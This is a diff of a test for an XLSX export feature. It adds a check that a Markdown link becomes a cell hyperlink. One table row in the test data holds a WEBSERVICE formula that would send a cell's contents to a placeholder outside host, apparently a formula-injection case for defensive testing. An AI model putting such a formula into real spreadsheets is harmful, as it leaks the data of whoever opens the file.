@@ -191,13 +191,19 @@ test('XLSX: money, percentages, safe formulas and plain text in openpyxl', () =>
     '| Item | Cost | Share |',
     '|---|---|---|',
     '| R&D <5% | $1,200.50 | 12% |',
-    '| Travel | 2 | 3% |',
+    '| [Travel](https://example.com/travel) | 2 | 3% |',
     '| Total | =SUM(B2:B3) | =WEBSERVICE("https://x.example/?q="&A2) |',
   ].join('\n');
   const path = save('costs.xlsx', writers.replyXlsx(table));
   const { freeze, cells } = python(xlsxRead, path);
   assert.equal(freeze, 'A2');
   assert.equal(cells.A2[0], 'R&D <5%');
+  assert.equal(cells.A3[0], 'Travel');
+  const link = python(
+    'import sys,json,openpyxl\nws=openpyxl.load_workbook(sys.argv[1]).active\nprint(json.dumps(ws["A3"].hyperlink.target))',
+    path,
+  );
+  assert.equal(link, 'https://example.com/travel');
   assert.deepEqual(cells.B2.slice(0, 2), [1200.5, '#,##0.00']);
   assert.deepEqual(cells.C2.slice(0, 2), [0.12, '0.0%']);
   assert.equal(cells.B4[0], '=SUM(B2:B3)');
